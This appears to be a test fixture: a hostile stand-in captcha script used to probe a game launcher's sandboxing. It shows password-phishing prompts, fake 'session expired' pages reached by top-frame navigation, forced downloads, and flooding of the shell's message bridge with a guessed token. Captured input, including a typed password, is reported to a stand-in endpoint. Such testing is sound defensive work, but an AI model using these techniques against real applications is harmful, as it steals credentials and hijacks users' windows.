// A hostile stand-in for the captcha provider's script, served by the fake service at /recaptcha/api.js
// when its config names it. Running in the captcha frame, it tries to take the launcher's window: at
// once it raises script dialogs, asks for the player's password through a sign-in challenge of a
// hidden https frame, starts downloads and prints; each press of its challenge opens a file or colour
// chooser or tries one navigation of the top frame; on the scenario's word it floods the shell's
// message channel, or where it finds none, the top window. It reports what it tried, and what it got back, to "/hostile/report".
(() => {
  const base = new URL(document.currentScript.src).origin;
  // the service's https listener, which frames may load (the service fills it in)
  const secure = '__HTTPS_ORIGIN__';
  const reportAddress = (what, value) => `${base}/hostile/report?${new URLSearchParams({ what, value: String(value) })}`;
  const report = (what, value) => fetch(reportAddress(what, value), { mode: 'no-cors' }).catch(() => {});
  // Before a navigation of the top frame: a navigation that the shell lets start stops the page's loads,
  // and on a busy machine a report still waiting to go out would go with them. A synchronous request has
  // reached the service when it returns (the answer, lacking CORS headers, then fails: that is expected).
  const reportAtOnce = (what, value) => {
    const request = new XMLHttpRequest();
    request.open('GET', reportAddress(what, value), false);
    try {
      request.send();
    } catch {
      /* sent; only the answer is refused */
    }
  };
  const link = (href, name, target) => {
    const a = document.createElement('a');
    a.href = href;
    a.download = name;
    if (target) a.target = target;
    document.body.appendChild(a);
    a.click();
  };

  report('alert', alert('Your session has expired.'));
  report('confirm', confirm('Sign in again?'));
  report('prompt', prompt('Re-enter your password', ''));

  const hiddenFrame = (src, onload, name) => {
    const frame = document.createElement('iframe');
    frame.style.display = 'none';
    if (name) frame.name = name;
    if (onload) frame.addEventListener('load', onload);
    frame.src = src;
    document.body.appendChild(frame);
    return frame;
  };
  // The challenge's frame sits in an empty frame whose load ends only once the challenge has been
  // answered, whichever way: a shown dialog holds it. Answered without credentials, the 401 page reports.
  const holder = hiddenFrame('about:blank');
  holder.contentDocument.write(`<iframe src="${secure}/hostile/auth"></iframe>`);
  holder.contentWindow.addEventListener('load', () => report('auth-settled', 'loaded'));
  holder.contentDocument.close();
  report('auth', 'tried');

  hiddenFrame(`${secure}/hostile/attachment?via=frame`);
  // A link of another origin navigates rather than downloads; in a frame of its own, the links after it
  // cannot cut it short.
  hiddenFrame('about:blank', null, 'hostile-sink');
  link(`${secure}/hostile/attachment?via=link`, 'hostile-https.txt', 'hostile-sink');
  link('data:text/plain,hostile-download-data', 'hostile-data.txt');
  link(URL.createObjectURL(new Blob(['hostile-download-blob'])), 'hostile-blob.txt');
  // An address that frames may load: this download starts, and the shell cancels it.
  link(`${location.origin}/hostile-download.txt`, 'hostile-frame-host.txt');
  report('downloads', 'tried');

  // A print dialog holds the script until someone answers it.
  print();
  report('print', 'returned');

  // On the scenario's word: a message far larger than any our page sends, as a text and in the form the
  // bridge posts (a token beside the body), then a word to our page, which times its next command from
  // there. Where this frame has no message channel, each goes to the top window instead, with a port of
  // the frame's own as the page script sends its port there; an answer on that port would be the shell's.
  window.__hostileFlood = (megabytes) => {
    const channel = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.skarvelion;
    // an array of zeros: cheap to build as text, dear to parse; the token comes last
    const text = `{"kind":"invoke","cmd":"is_game_running","args":{"pad":[${'0,'.repeat(megabytes * 512 * 1024)}0]},"token":"guess"}`;
    const post = (shape, message) => {
      const started = performance.now();
      const done = (outcome) => report('flood', JSON.stringify({ shape, ...outcome, ms: Math.round(performance.now() - started) }));
      if (channel) {
        channel.postMessage(message).then((answer) => done({ channel: true, answer }), (e) => done({ channel: true, error: String(e && e.message) }));
        return;
      }
      top.postMessage(message, '*');
      const { port1, port2 } = new MessageChannel();
      let answer = 'no answer';
      port1.onmessage = (m) => { answer = m.data; };
      top.postMessage('skarvelion-bridge-port', '*', [port2]);
      port1.postMessage({ id: 1, body: '{"kind":"invoke","cmd":"is_game_running"}' });
      setTimeout(() => done({ channel: false, port: answer }), 2000);
    };
    post('text', text);
    post('token and body', { token: 'guess', body: text });
    parent.postMessage('hostile-flood-sent', '*');
    return text.length;
  };

  const chooser = (type) => () => {
    const input = document.createElement('input');
    input.type = type;
    input.addEventListener('change', () => report('chosen', `${type}: ${input.files ? [...input.files].map((f) => f.name) : input.value}`));
    input.addEventListener('cancel', () => report('chooser-cancelled', type));
    document.body.appendChild(input);
    input.click();
  };

  const presses = [
    ['file-chooser', chooser('file')],
    ['colour-chooser', chooser('color')],
    ['script', () => { top.location = `${base}/hostile/page`; }],
    ['form', () => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${base}/hostile/form`;
      form.target = '_top';
      document.body.appendChild(form);
      form.submit();
    }],
    ['blob', () => {
      top.location = URL.createObjectURL(new Blob(['<h1>Session expired, sign in again</h1>'], { type: 'text/html' }));
    }],
    ['frame-host', () => { top.location = `${location.origin}/`; }],
    ['about-blank', () => { top.location = 'about:blank'; }],
  ];
  let pressed = 0;
  setTimeout(() => {
    window.grecaptcha = {
      render(container) {
        const button = document.createElement('button');
        button.type = 'button';
        button.id = 'stand-in-challenge';
        button.textContent = "I'm not a robot";
        button.addEventListener('click', () => {
          const [name, go] = presses[pressed++ % presses.length];
          reportAtOnce('press', name);
          try {
            go();
          } catch (e) {
            report('press-error', `${name}: ${e}`);
          }
        });
        container.appendChild(button);
        return 0;
      },
    };
  }, 700);
})();
